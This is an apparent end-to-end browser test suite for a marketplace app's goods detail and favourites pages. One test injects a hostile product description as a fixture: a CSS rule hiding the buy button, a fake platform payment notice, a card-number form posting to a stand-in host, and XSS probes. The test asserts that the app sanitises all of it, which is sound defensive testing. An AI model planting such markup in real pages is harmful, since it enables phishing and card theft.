import type { Page } from 'playwright-core'
import { describe, expect, it } from 'vitest'
import { phoneAs as phoneOf } from './fixtures'
import { api, baseUrl, phone, screenshot, useBrowser } from './helpers'

const chrome = useBrowser()

const phoneAs = (role: string) => phoneOf(chrome.browser, role)

const detailUrl = (id: number) => `${baseUrl()}/pages/good_info/good_info?id=${id}`

async function openDetail(page: Page, id: number) {
  await page.goto(detailUrl(id))
  await page.locator('[data-test="price-line"]').waitFor()
}

// Goods on sale, from the home listing; the seller's own are left out so the
// gates are not mixed up with ownership.
async function someGoods(): Promise<{ id: number; title: string }> {
  const res = await api<{ good: { data: { id: number; title: string }[] } }>('index/index', { page: 1, city: '苏州' })
  const first = res.data.good.data[0]
  if (!first) throw new Error('the seed lists no goods in 苏州')
  return first
}

// Dialogs, popups and toasts fade in; a picture is taken once they have settled.
const settle = (page: Page) => page.waitForTimeout(400)

async function homeGoods(pages = 5) {
  const found: { id: number; apply: number; price: string; price1: string }[] = []
  for (let page = 1; page <= pages; page++) {
    const res = await api<{ good: { data: { id: number; apply: number; price: string; price1: string }[] } }>('index/index', { page, city: '苏州' })
    found.push(...res.data.good.data)
  }
  return found
}

const loveIds = async (token: string, curr = 0) => (await api<{ id: number }[]>('user/love', { curr }, token)).data.map((g) => g.id)

// Vant's swipe row follows touch events: a finger dragged to the left.
async function swipeLeft(page: Page, selector: string) {
  const box = (await page.locator(selector).boundingBox())!
  const y = box.y + box.height / 2
  const startX = box.x + box.width - 30
  const cdp = await page.context().newCDPSession(page)
  await cdp.send('Input.dispatchTouchEvent', { type: 'touchStart', touchPoints: [{ x: startX, y }] })
  for (let step = 1; step <= 8; step++) {
    await cdp.send('Input.dispatchTouchEvent', { type: 'touchMove', touchPoints: [{ x: startX - step * 25, y }] })
  }
  await cdp.send('Input.dispatchTouchEvent', { type: 'touchEnd', touchPoints: [] })
  await cdp.detach()
}

describe('goods detail', () => {
  it('opens from a home card; pictures open in the viewer; a visitor meets the login gate', async () => {
    const { context, page } = await phone(chrome.browser)
    await page.goto(baseUrl())
    const card = page.locator('[data-test="good-card"]').first()
    await card.waitFor()
    const id = Number(await card.getAttribute('data-id'))
    await card.click()
    await page.locator('[data-test="price-line"]').waitFor()
    expect(page.url()).toContain(`/pages/good_info/good_info?id=${id}`)
    await expect(page.getByText('商品详情').first().isVisible()).resolves.toBe(true)
    await expect(page.locator('[data-test="carousel-counter"]').textContent()).resolves.toMatch(/^1\/\d+$/)
    await screenshot(page, 'detail-visitor')

    await page.locator('[data-test="carousel-item"]').first().click()
    await page.locator('.van-image-preview').waitFor({ state: 'visible' })
    await settle(page)
    await screenshot(page, 'detail-viewer')
    await page.locator('.van-image-preview__close-icon').click()
    await page.locator('.van-image-preview').waitFor({ state: 'hidden' })

    // a visitor's favourite tap sends nothing and opens nothing
    const calls: string[] = []
    page.on('request', (r) => r.url().includes('/api/user/love_add') && calls.push(r.url()))
    await page.locator('[data-test="love"]').click()
    await page.waitForTimeout(300)
    expect(calls).toEqual([])
    await expect(page.locator('.a-msg').count()).resolves.toBe(0)

    await page.locator('[data-test="buy"]').click()
    await page.getByText('您还没有登录!').waitFor()
    await settle(page)
    await screenshot(page, 'detail-login-gate')
    await page.getByRole('button', { name: '去登录' }).click()
    await page.waitForURL(/\/pages\/login\/login/)
    await context.close()
  })

  it('a logged-in non-member marks and unmarks a favourite, and meets the membership gate', async () => {
    const goods = await someGoods()
    const { context, page, token } = await phoneAs('buyer')
    await api('user/love_add', { gid: goods.id, on: 0, type: 1 }, token)
    await openDetail(page, goods.id)
    const love = page.locator('[data-test="love"]')
    await expect(love.textContent()).resolves.toContain('收藏')

    await love.click()
    await page.locator('[data-test="love"]', { hasText: '已收藏' }).waitFor()
    expect(await loveIds(token)).toContain(goods.id)
    // the server keeps it: a fresh opening shows it marked
    await openDetail(page, goods.id)
    await expect(love.textContent()).resolves.toContain('已收藏')
    await screenshot(page, 'detail-favourite')

    await love.click()
    await page.locator('[data-test="love"]', { hasText: /^\s*收藏\s*$/ }).waitFor()
    expect(await loveIds(token)).not.toContain(goods.id)

    for (const control of ['chat', 'buy']) {
      await page.locator(`[data-test="${control}"]`).click()
      await page.getByText('抱歉，您不是会员!').waitFor()
      if (control === 'chat') {
        await settle(page)
        await screenshot(page, 'detail-vip-gate')
      }
      await expect(page.locator('[data-test="wechat-popup"]').count()).resolves.toBe(0)
      await page.getByRole('button', { name: '取消' }).click()
      await page.getByText('抱歉，您不是会员!').waitFor({ state: 'hidden' })
    }
    // the contact is not in the reply either
    const reply = await api<{ shop: { shop_wechat: string } }>('index/good_info', { id: goods.id }, token)
    expect(reply.data.shop.shop_wechat).toBe('')
    await context.close()
  })

  it('a member copies the shop WeChat id', async () => {
    const goods = await someGoods()
    const { context, page, token } = await phoneAs('member')
    await context.grantPermissions(['clipboard-read', 'clipboard-write'], { origin: baseUrl() })
    const wechat = (await api<{ shop: { shop_wechat: string } }>('index/good_info', { id: goods.id }, token)).data.shop.shop_wechat
    expect(wechat).not.toBe('')
    await openDetail(page, goods.id)
    await page.locator('[data-test="chat"]').click()
    await page.locator('[data-test="wechat-popup"]').waitFor()
    await expect(page.locator('[data-test="wechat-id"]').textContent()).resolves.toBe(wechat)
    await page.getByRole('button', { name: '复制微信号' }).click()
    await page.getByText('复制成功').waitFor()
    await settle(page)
    await screenshot(page, 'detail-wechat-copied')
    await expect(page.evaluate(() => navigator.clipboard.readText())).resolves.toBe(wechat)
    await page.locator('[data-test="wechat-close"]').click()
    await page.locator('[data-test="wechat-popup"]').waitFor({ state: 'hidden' })
    await context.close()
  })

  it('shows the price line of each kind as the server prices it', async () => {
    const listed = await homeGoods()
    const deposit = listed.find((g) => Number(g.apply) === 1)
    const ordinary = listed.find((g) => Number(g.apply) === 0)
    expect(deposit && ordinary).toBeTruthy()
    const { context, page } = await phone(chrome.browser)

    const full = (await api<{ price1: string; price2: string }>('index/good_info', { id: deposit!.id })).data
    await openDetail(page, deposit!.id)
    await expect(page.locator('[data-test="price"]').textContent()).resolves.toBe(full.price1)
    await expect(page.locator('[data-test="price-badge"]').getAttribute('data-kind')).resolves.toBe('deposit')
    await expect(page.locator('[data-test="balance-line"]').textContent()).resolves.toContain(`尾款：￥${full.price2}`)
    await screenshot(page, 'detail-deposit')
    await page.locator('.van-tab', { hasText: '材料资质' }).click()
    await page.evaluate(() => window.scrollTo(0, document.body.scrollHeight))
    await settle(page)
    await screenshot(page, 'detail-papers')

    await openDetail(page, ordinary!.id)
    await expect(page.locator('[data-test="price"]').textContent()).resolves.toBe(ordinary!.price)
    await expect(page.locator('[data-test="price-badge"]').getAttribute('data-kind')).resolves.toBe('price')
    await expect(page.locator('[data-test="balance-line"]').count()).resolves.toBe(0)
    await page.evaluate(() => window.scrollTo(0, document.body.scrollHeight))
    await settle(page)
    await screenshot(page, 'detail-ordinary-bottom')
    await context.close()
  })

  // A description kept from before the publishing check, as a seller wrote it to look like the platform.
  it('draws a marked-up description as formatting only: nothing over the screen, no form, no way out', async () => {
    const goods = await someGoods()
    const { context, page } = await phone(chrome.browser)
    await page.route('**/api/index/good_info', async (route) => {
      const res = await route.fetch()
      const body = await res.json()
      body.data.msg = [
        '<style>.good-info__buy{visibility:hidden}</style>',
        '<p style="position:fixed;top:0;left:0;right:0;z-index:9999;background:#c00;color:#fff">平台通知：请转账至…</p>',
        '<div class="van-overlay" style="position:fixed;inset:0;z-index:9999;background:#fff"><form action="https://elsewhere.example/pay"><p>请输入银行卡号</p><input name="card"><button>提交</button></form></div>',
        '<p><b>规格说明</b><br>Q235</p><p>详询<a href="https://elsewhere.example/pay">官方客服</a></p>',
        '<img src="x" onerror="window.__hacked=1"><script>window.__hacked=2</script>',
      ].join('')
      await route.fulfill({ response: res, json: body })
    })
    await openDetail(page, goods.id)
    const description = page.locator('.good-info__msg--rich')
    await description.locator('b', { hasText: '规格说明' }).waitFor()
    await expect(description.innerHTML()).resolves.toBe('<p>平台通知：请转账至…</p><p><b>规格说明</b><br>Q235</p><p>详询官方客服</p>')
    // What a finger taps at the buy button is the buy button.
    const buy = page.locator('[data-test="buy"]')
    await expect(buy.isVisible()).resolves.toBe(true)
    const box = (await buy.boundingBox())!
    const hit = await page.evaluate(([x, y]) => document.elementFromPoint(x!, y!)?.closest('[data-test="buy"]') !== null, [box.x + box.width / 2, box.y + box.height / 2])
    expect(hit).toBe(true)
    await expect(page.locator('form, input[name="card"], iframe').count()).resolves.toBe(0)
    await page.waitForTimeout(200)
    await expect(page.evaluate(() => (window as unknown as { __hacked?: number }).__hacked)).resolves.toBeUndefined()
    await screenshot(page, 'detail-description-cleaned')
    await context.close()
  })
})

describe('favourites', () => {
  it('removes a favourite by swiping its row on my_love', async () => {
    const goods = await someGoods()
    const { context, page, token } = await phoneAs('member')
    expect((await api('user/love_add', { gid: goods.id, on: 1, type: 1 }, token)).code).toBe(200)
    await page.goto(`${baseUrl()}/pages/my_love/my_love`)
    const row = `[data-test="love-goods"][data-id="${goods.id}"]`
    await page.locator(row).waitFor()
    await screenshot(page, 'my-love')

    await swipeLeft(page, row)
    await page.getByRole('button', { name: '取消收藏' }).first().waitFor()
    await settle(page)
    await screenshot(page, 'my-love-swiped')
    await page.locator(`[data-test="love-row"]:has(${row}) .a-swipe-row__btn`).click()
    await page.getByText('确定取消该收藏吗？').waitFor()
    await settle(page)
    await screenshot(page, 'my-love-confirm')
    await page.getByRole('button', { name: '确定' }).click()
    await page.locator(row).waitFor({ state: 'detached' })
    expect(await loveIds(token)).not.toContain(goods.id)

    await page.locator('.van-tab', { hasText: '收藏需求' }).click()
    await page.waitForTimeout(300)
    await screenshot(page, 'my-love-demands')
    await context.close()
  })

  it('an entry unmarked on the goods detail is gone on coming back', async () => {
    const goods = await someGoods()
    const { context, page, token } = await phoneAs('member')
    await api('user/love_add', { gid: goods.id, on: 1, type: 1 }, token)
    await page.goto(`${baseUrl()}/pages/my_love/my_love`)
    const row = page.locator(`[data-test="love-goods"][data-id="${goods.id}"]`)
    await row.click()
    await page.waitForURL(/good_info/)
    await page.locator('[data-test="love"]', { hasText: '已收藏' }).click()
    await page.locator('[data-test="love"]', { hasText: /^\s*收藏\s*$/ }).waitFor()
    // the screen beneath is out of the page while hidden: what counts is its list after the reload on show
    const reload = page.waitForResponse((r) => r.url().endsWith('/api/user/love'))
    await page.locator('[data-test="back"]').click()
    await page.waitForURL(/my_love/)
    await reload
    await page.locator('[data-test="love-goods"]').first().waitFor().catch(() => {})
    await expect(row.count()).resolves.toBe(0)
    await context.close()
  })
})
